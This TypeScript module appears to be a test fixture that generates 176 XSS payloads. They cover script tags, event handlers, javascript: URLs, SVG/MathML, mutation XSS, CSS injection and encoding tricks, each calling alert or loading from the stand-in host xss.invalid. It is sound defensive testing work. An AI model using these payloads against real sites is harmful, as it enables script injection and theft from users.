// Hostile text for every place outside text reaches the screen. Each vector, if it ever ran, would
// call alert/confirm/prompt with its id or load something from xss.invalid with its id in the
// address, so a watch can tell which one got through.

export interface Vector {
  /**
   * "X" and the vector's place in the corpus, counted from one and padded to three digits, such as
   * X001. It must also occur in the text.
   */
  id: string;
  /**
   * The group that sample() picks from; the corpus test lists the kinds that have to be present.
   */
  kind: string;
  text: string;
}

/** The foreign host the vectors reach for; nothing of the app ever asks it for anything. */
export const FOREIGN_HOST = "xss.invalid";

/**
 * Each row pairs a handler name with a template whose {h} is replaced by the whole attribute. The
 * row's index selects the spelling of the call, and its place decides the id: row 0 becomes X017,
 * row 61 becomes X078. Inserting a row shifts the ids of everything after it.
 */
const events: [string, string][] = [
  // [handler, an element that can fire it without a user]
  ["onerror", "<img src=x {h}>"],
  ["onerror", "<video><source {h}></video>"],
  ["onerror", "<audio src=x {h}>"],
  ["onerror", "<input type=image src=x {h}>"],
  ["onerror", "<object data=x {h}>"],
  ["onerror", "<script src=x {h}></script>"],
  ["onload", "<svg {h}>"],
  ["onload", "<body {h}>"],
  ["onload", "<iframe {h}></iframe>"],
  ["onload", "<style {h}></style>"],
  ["onload", "<link rel=stylesheet href=data:, {h}>"],
  ["onload", "<img src=data:image/gif;base64,R0lGODlhAQABAAAAACw= {h}>"],
  ["onfocus", "<input autofocus {h}>"],
  ["onfocus", "<textarea autofocus {h}></textarea>"],
  ["onfocus", "<select autofocus {h}></select>"],
  ["onfocus", "<div tabindex=1 autofocus contenteditable {h}></div>"],
  ["onfocusin", "<input autofocus {h}>"],
  ["onblur", "<input autofocus {h}><input autofocus>"],
  ["ontoggle", "<details open {h}>"],
  ["onbegin", "<svg><animate attributeName=x dur=1s {h}>"],
  ["onend", "<svg><animate attributeName=x dur=0.01s {h}>"],
  ["onrepeat", "<svg><animate attributeName=x dur=0.01s repeatCount=2 {h}>"],
  ["onanimationstart", "<style>@keyframes k{}</style><div style=animation-name:k {h}></div>"],
  ["onanimationend", "<style>@keyframes k{}</style><b style=animation:k .01s {h}></b>"],
  ["ontransitionend", "<a id=x style=transition:color .01s {h}>"],
  ["onpageshow", "<body {h}>"],
  ["onhashchange", "<body {h}>"],
  ["onresize", "<body {h}>"],
  ["onscroll", "<div style=overflow:auto;height:1px {h}><br><br></div>"],
  ["onmouseover", '<a href="#" {h}>hover</a>'],
  ["onmouseenter", "<div {h}>enter</div>"],
  ["onpointerover", "<span {h}>pointer</span>"],
  ["onpointerenter", "<p {h}>pointer</p>"],
  ["onpointerdown", "<i {h}>down</i>"],
  ["onclick", "<button {h}>click</button>"],
  ["ondblclick", "<u {h}>dbl</u>"],
  ["onauxclick", "<em {h}>aux</em>"],
  ["oncontextmenu", "<s {h}>menu</s>"],
  ["onmousedown", "<q {h}>down</q>"],
  ["ontouchstart", "<div {h}>touch</div>"],
  ["onkeydown", "<input {h}>"],
  ["oninput", "<input {h}>"],
  ["onchange", "<select {h}><option>1</select>"],
  ["onsubmit", "<form {h}><button>go</button></form>"],
  ["onformdata", "<form {h}>"],
  ["onpaste", "<div contenteditable {h}>paste</div>"],
  ["oncopy", "<p {h}>copy</p>"],
  ["oncut", "<p {h}>cut</p>"],
  ["ondrag", "<div draggable=true {h}>drag</div>"],
  ["onwheel", "<div {h}>wheel</div>"],
  ["onplay", "<video autoplay muted src=x {h}>"],
  ["oncanplay", "<audio src=x {h}>"],
  ["onloadstart", "<video src=x {h}>"],
  ["onstart", "<marquee {h}>m</marquee>"],
  ["onbeforeprint", "<body {h}>"],
  ["onmessage", "<body {h}>"],
  ["onpopstate", "<body {h}>"],
  ["onunhandledrejection", "<body {h}>"],
  ["onbeforetoggle", "<div popover id=p {h}></div>"],
  ["onselectstart", "<p {h}>select</p>"],
  ["oncontentvisibilityautostatechange", "<p style=content-visibility:auto {h}>cv</p>"],
  ["onsecuritypolicyviolation", "<body {h}>"],
];

/**
 * Chosen by i % 3 while the spelling goes by i % 5, so 15 consecutive rows cover every pairing of
 * call and spelling.
 */
const calls = ["alert", "confirm", "prompt"] as const;

/** A few ways to write the call, so a filter that looks for one spelling is not enough. */
function handlerValue(id: string, i: number): string {
  // For i = 7 this is calls[1], confirm, and the switch takes case 2: single quotes around a call
  // whose argument is a backtick string.
  const call = calls[i % calls.length];
  switch (i % 5) {
    // Without quotes the attribute value ends at the first space or greater-than sign, so this
    // spelling must contain neither.
    case 0:
      return `${call}('${id}')`;
    case 1:
      return `"${call}('${id}')"`;
    case 2:
      return `'${call}(\`${id}\`)'`;
    // The HTML parser decodes the two references back into parentheses, so the handler works
    // although the raw text has no call in the usual form.
    case 3:
      return `${call}&#40;'${id}'&#41;`;
    // Remainder 4: the function is looked up by name on window, so its name is not directly
    // followed by a parenthesis.
    default:
      return `"window['${call}']('${id}')"`;
  }
}

/**
 * Ids follow from the order of the add calls, so new vectors belong at the end if existing ids are
 * to stay. As it stands the list runs from X001 to X176.
 */
function build(): Vector[] {
  const out: Vector[] = [];
  const add = (kind: string, make: (id: string) => string) => {
    // Computed before the push, hence the + 1. Tests look for X and exactly three digits, so the
    // scheme holds up to 999 vectors: X1000 would be read as X100.
    const id = `X${String(out.length + 1).padStart(3, "0")}`;
    out.push({ id, kind, text: make(id) });
  };
  // Has no scheme, so it takes that of the page; the id in the path tells which vector made the
  // request.
  const u = (id: string) => `//${FOREIGN_HOST}/${id}`;

  // Script and style tags.
  add("script", (id) => `<script>alert('${id}')</script>`);
  add("script", (id) => `<SCRIPT SRC=${u(id)}.js></SCRIPT>`);
  // A slash after the tag name separates it from the attribute just as a space does.
  add("script", (id) => `<script/src=data:,alert('${id}')></script>`);
  // A filter that removes the inner tags once joins the pieces around them into a complete script
  // element.
  add("script", (id) => `<scr<script>ipt>alert('${id}')</scr</script>ipt>`);
  add("script", (id) => `"><script>alert('${id}')</script>`);
  // The content of a title is read as text until its own end tag, so the vector has to close it
  // first; the next one does the same for a textarea.
  add("script", (id) => `</title><script>alert('${id}')</script>`);
  add("script", (id) => `</textarea><script>alert('${id}')</script>`);
  add("script", (id) => `<script type=module>import '${u(id)}.mjs'</script>`);
  add("script", (id) => `<script>/*</script><script>*/alert('${id}')</script>`);
  add("script", (id) => `<script\x0Asrc=${u(id)}></script>`);
  add("style", (id) => `<style>@import '${u(id)}.css';</style>`);
  // Runs no script: it would show as a request to the foreign host.
  add("style", (id) => `<style>body{background:url(${u(id)})}</style>`);
  add("style", (id) => `<style>*{x:expression(alert('${id}'))}</style>`);
  add("style", (id) => `<link rel=stylesheet href=${u(id)}.css>`);
  add("style", (id) => `<link rel=import href=${u(id)}>`);
  add("style", (id) => `<style>@font-face{font-family:x;src:url(${u(id)})}*{font-family:x}</style>`);

  // Every kind of event handler, on an element that fires it.
  events.forEach(([handler, tag], i) => {
    // The replacement is a plain string, in which a dollar sign would have a special meaning; none
    // of the spellings contains one.
    add("handler", (id) => tag.replace("{h}", `${handler}=${handlerValue(id, i)}`));
  });
  // HTML attribute names ignore case, so this is the same handler as in lower case.
  add("handler", (id) => `<img src=x oNeRrOr=alert('${id}')>`);
  // A form feed counts as white space in HTML and may stand between the name and the equals sign.
  add("handler", (id) => `<img src=x onerror\x0C=alert('${id}')>`);
  add("handler", (id) => `<img/src=x/onerror=alert('${id}')>`);
  // The reference is decoded to the letter a before the handler is compiled.
  add("handler", (id) => `<img src=x onerror="&#x61;lert('${id}')">`);
  add("handler", (id) => `<svg><image href=x onerror=alert('${id}')>`);

  // Links with script addresses: mixed case, entities, spaces and control characters.
  const jsUrls = (id: string) => [
    `javascript:alert('${id}')`,
    `JaVaScRiPt:alert('${id}')`,
    `&#106;avascript:alert('${id}')`,
    `&#x6A;&#x61;&#x76;&#x61;script:alert('${id}')`,
    `jav&#x09;ascript:alert('${id}')`,
    `java\tscript:alert('${id}')`,
    `javascript&colon;alert('${id}')`,
    ` \x01javascript:alert('${id}')`,
    `javascript://%0Aalert('${id}')`,
    `data:text/html,<script>alert('${id}')</script>`,
    `data:text/html;base64,${Buffer.from(`<script>alert('${id}')</script>`).toString("base64")}#${id}`,
    `DaTa:text/html,<svg onload=alert('${id}')>`,
    `vbscript:msgbox("${id}")`,
    `VBScript:alert('${id}')`,
    `data:image/svg+xml,<svg onload=alert('${id}')>`,
  ];
  // The bound must match the length of jsUrls: an index past its end would put "undefined" into
  // the link. These are X084 to X098. At j = 10 the script is base64, which hides the id, so that
  // address repeats it after a # to keep it in the text.
  for (let j = 0; j < 15; j++) add("link", (id) => `<a href="${jsUrls(id)[j]}">link</a>`);
  // The bare address without markup, for code that turns addresses in plain text into links; the
  // next vector tries Markdown's link syntax.
  add("link", (id) => jsUrls(id)[0]!);
  add("link", (id) => `[click](javascript:alert('${id}'))`);
  add("link", (id) => `<iframe src="javascript:alert('${id}')"></iframe>`);
  add("link", (id) => `<form action="javascript:alert('${id}')"><button>go</button></form>`);
  add("link", (id) => `<button form=f formaction="javascript:alert('${id}')">go</button>`);
  add("link", (id) => `<object data="javascript:alert('${id}')"></object>`);
  add("link", (id) => `<embed src="javascript:alert('${id}')">`);
  // The closing slashes start a JavaScript comment, so whatever gets appended to the base does not
  // break the call.
  add("link", (id) => `<base href="javascript:alert('${id}')//">`);
  // Numeric references may have leading zeros and lack the semicolon; these two still decode to j
  // and a, which completes the scheme's name.
  add("link", (id) => `<a href="&#0000106&#0000097vascript:alert('${id}')">x</a>`);
  // URL parsing strips leading spaces and control characters, so the address still begins with the
  // script scheme.
  add("link", (id) => `<a href=" &#14; javascript:alert('${id}')">x</a>`);
  add("link", (id) => `<area href="javascript:alert('${id}')">`);
  // Two ways to the foreign host in one link: following it, and the ping request that a click
  // sends besides.
  add("link", (id) => `<a href="http://${FOREIGN_HOST}/${id}" ping="${u(id)}/ping">x</a>`);

  // SVG and MathML: other namespaces, other parsing rules.
  add("svg", (id) => `<svg><script>alert('${id}')</script></svg>`);
  add("svg", (id) => `<svg><script href=${u(id)}.js /></svg>`);
  add("svg", (id) => `<svg><a xlink:href="javascript:alert('${id}')"><text y=20>x</text></a></svg>`);
  add("svg", (id) => `<svg><set attributeName=href to="javascript:alert('${id}')"/></svg>`);
  add(
    "svg",
    (id) =>
      `<svg><animate attributeName=href values="javascript:alert('${id}')"/><a><text>x</text></a></svg>`,
  );
  add("svg", (id) => `<svg><foreignObject><img src=x onerror=alert('${id}')></foreignObject></svg>`);
  // Inside SVG a style element is not raw text, so the image in it is parsed as a real tag, unlike
  // in an HTML style.
  add("svg", (id) => `<svg><style><img src=x onerror=alert('${id}')></style></svg>`);
  add(
    "svg",
    (id) =>
      `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='alert(&quot;${id}&quot;)'/></svg>#x"/></svg>`,
  );
  add("svg", (id) => `<math><mtext><table><mglyph><style><img src=x onerror=alert('${id}')>`);
  add("svg", (id) => `<math href="javascript:alert('${id}')">x</math>`);
  add(
    "svg",
    (id) => `<math><maction actiontype=statusline xlink:href="javascript:alert('${id}')">x</maction></math>`,
  );
  // The encoding attribute matters: with text/html the content of annotation-xml is parsed as
  // HTML, without it the parser would stay in MathML rules.
  add(
    "svg",
    (id) =>
      `<math><annotation-xml encoding="text/html"><img src=x onerror=alert('${id}')></annotation-xml></math>`,
  );
  add("svg", (id) => `<svg><desc><img src=x onerror=alert('${id}')></desc></svg>`);

  // Mutation XSS: harmless when parsed once, live when the result is serialised and parsed again.
  add("mxss", (id) => `<noscript><p title="</noscript><img src=x onerror=alert('${id}')>">`);
  add(
    "mxss",
    (id) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert('${id}')>`,
  );
  // Read under SVG rules, the closing tag and the image are just an attribute value. Read as an
  // HTML style, which is raw text, the content ends at that closing tag and the image becomes an
  // element.
  add("mxss", (id) => `<svg></p><style><a id="</style><img src=1 onerror=alert('${id}')>">`);
  // Harmless while the references stay text; code that takes the decoded text and parses it as
  // markup gets a live image.
  add("mxss", (id) => `<listing>&lt;img src=1 onerror=alert('${id}')&gt;</listing>`);
  add("mxss", (id) => `<xmp><img src=x onerror=alert('${id}')></xmp>`);
  add("mxss", (id) => `<noembed><img title="</noembed><img src=x onerror=alert('${id}')>"></noembed>`);
  add("mxss", (id) => `<noframes><img title="</noframes><img src=x onerror=alert('${id}')>">`);
  // A template's content is inert until it is cloned or moved into the page.
  add("mxss", (id) => `<template><img src=x onerror=alert('${id}')></template>`);
  // The comment ends at the first closing marker, which only looks like part of an attribute, so
  // the second image stands outside it.
  add("mxss", (id) => `<!--<img src="--><img src=x onerror=alert('${id}')>">`);
  add("mxss", (id) => `<a title="&lt;/a&gt;&lt;img src=x onerror=alert('${id}')&gt;">t</a>`);
  add("mxss", (id) => `<math><mi><table><mi><style><img src onerror=alert('${id}')>`);
  add("mxss", (id) => `<svg><p><style><img src=x onerror=alert('${id}')></style>`);
  add("mxss", (id) => `<textarea><img title="</textarea><img src=x onerror=alert('${id}')>">`);
  // In HTML content a CDATA opening is treated as a comment that ends at the first greater-than
  // sign, here at once, so the image after it is real.
  add("mxss", (id) => `<![CDATA[><img src=x onerror=alert('${id}')>]]>`);

  // Breaking out of an attribute or a tag.
  add("attribute", (id) => `" onmouseover="alert('${id}')`);
  add("attribute", (id) => `' onfocus='alert("${id}")' autofocus='`);
  add("attribute", (id) => `"><img src=x onerror=alert('${id}')>`);
  add("attribute", (id) => `'><svg onload=alert('${id}')>`);
  add("attribute", (id) => `\` onerror=alert('${id}') \``);
  add("attribute", (id) => `"/><svg/onload=alert('${id}')>`);
  add("attribute", (id) => `x" style="background:url(${u(id)})`);
  add("attribute", (id) => `</a><a href="javascript:alert('${id}')">x</a>`);
  add("attribute", (id) => `&quot; onmouseover=&quot;alert('${id}')`);
  add("attribute", (id) => `" autofocus onfocus="alert('${id}')" x="`);
  add("attribute", (id) => `</span><img src=x onerror=alert('${id}')><span>`);

  // srcdoc and meta refresh.
  add("srcdoc", (id) => `<iframe srcdoc="<script>alert('${id}')</script>"></iframe>`);
  // Decoded twice over: the references become tags in the attribute's value, which the frame then
  // parses as a document of its own.
  add("srcdoc", (id) => `<iframe srcdoc="&lt;img src=x onerror=alert('${id}')&gt;"></iframe>`);
  add(
    "srcdoc",
    (id) => `<iframe srcdoc='<iframe srcdoc="<script>alert(&apos;${id}&apos;)</script>">'></iframe>`,
  );
  add("srcdoc", (id) => `<iframe src="data:text/html,<script>alert('${id}')</script>"></iframe>`);
  add("refresh", (id) => `<meta http-equiv="refresh" content="0;url=javascript:alert('${id}')">`);
  add("refresh", (id) => `<meta http-equiv="refresh" content="0; url=http://${FOREIGN_HOST}/${id}">`);
  add(
    "refresh",
    (id) => `<meta http-equiv="refresh" content="0;url=data:text/html,<script>alert('${id}')</script>">`,
  );
  add("refresh", (id) => `<META HTTP-EQUIV="Set-Cookie" CONTENT="x=${id}">`);

  // CSS injection.
  add("css", (id) => `<div style="background:url(${u(id)})">x</div>`);
  add("css", (id) => `<div style="background-image:url(javascript:alert('${id}'))">x</div>`);
  add("css", (id) => `<div style="width:expression(alert('${id}'))">x</div>`);
  add("css", (id) => `<div style="behavior:url(${u(id)}.htc)">x</div>`);
  add("css", (id) => `<div style="-moz-binding:url(${u(id)}.xml#x)">x</div>`);
  // Loads something only if the page has an input whose value attribute begins with a.
  add("css", (id) => `<style>input[value^=a]{background:url(${u(id)})}</style>`);
  add("css", (id) => `</style><script>alert('${id}')</script>`);
  add("css", (id) => `<div style="position:fixed;inset:0;z-index:99999;background:red">${id}</div>`);
  add("css", (id) => `}</style><style>*{background:url(${u(id)})}</style>`);
  // The text holds a single backslash; in CSS an escaped r is just r, so the name still reads as
  // url.
  add("css", (id) => `<div style="background:u\\rl(${u(id)})">x</div>`);

  // Encodings and template syntax that must stay text.
  add("encoding", (id) => `&lt;script&gt;alert('${id}')&lt;/script&gt;`);
  add("encoding", (id) => `%3Cscript%3Ealert('${id}')%3C/script%3E`);
  // The doubled backslashes keep the escapes as visible characters; the string itself holds no
  // angle bracket.
  add("encoding", (id) => `\\u003cscript\\u003ealert('${id}')\\u003c/script\\u003e`);
  add("encoding", (id) => `＜script＞alert('${id}')＜/script＞`);
  add("encoding", (id) => `+ADw-script+AD4-alert('${id}')+ADw-/script+AD4-`);
  add("encoding", (id) => `{{constructor.constructor('alert("${id}")')()}}`);
  // The escaped dollar sign stops TypeScript from filling in the placeholder, so the text keeps it
  // literally; only the inner id is inserted.
  add("encoding", (id) => `\${alert('${id}')}`);
  add("encoding", (id) => `<img src="http://${FOREIGN_HOST}/${id}.png">`);
  add("encoding", (id) => `\u202E<img src=x onerror=alert('${id}')>\u202C`);
  add("encoding", (id) => `<img src=x onerror=alert('${id}')\u0000>`);
  return out;
}

/**
 * Built once when the module loads and shared by everyone who imports it, in a fixed order that
 * tests index into, so it must not be changed in place.
 */
export const corpus: Vector[] = build();

/** A few vectors of each kind, picked by a seed, for the places that take one vector at a time. */
export function sample(seed: number, perKind: number): Vector[] {
  // Made an unsigned 32-bit number: -1 becomes 4294967295, and NaN, from a seed that is not
  // numeric, becomes 0.
  let a = seed >>> 0;
  const next = () => {
    // Math.imul keeps the low 32 bits of the product and the shift wraps the sum, so the sequence
    // depends on the seed alone and a failing pick can be repeated. Seed 20 gives 1047194723,
    // about 0.2438 after the division; with ten script vectors that is index 2, X003.
    a = (Math.imul(a, 1664525) + 1013904223) >>> 0;
    // Dividing by 2 to the 32nd keeps the result below 1, so the index computed from it stays
    // inside the pool.
    return a / 4294967296;
  };
  const byKind = new Map<string, Vector[]>();
  // A Map keeps insertion order, so kinds come out in corpus order and the same seed yields the
  // same list.
  for (const v of corpus) byKind.set(v.kind, [...(byKind.get(v.kind) ?? []), v]);
  const out: Vector[] = [];
  for (const list of byKind.values()) {
    const pool = [...list];
    // Each pick is spliced out of the copy, so none repeats. A small kind runs dry early: with
    // perKind = 5, srcdoc yields its 4 vectors.
    for (let i = 0; i < perKind && pool.length > 0; i++)
      out.push(pool.splice(Math.floor(next() * pool.length), 1)[0]!);
  }
  return out;
}
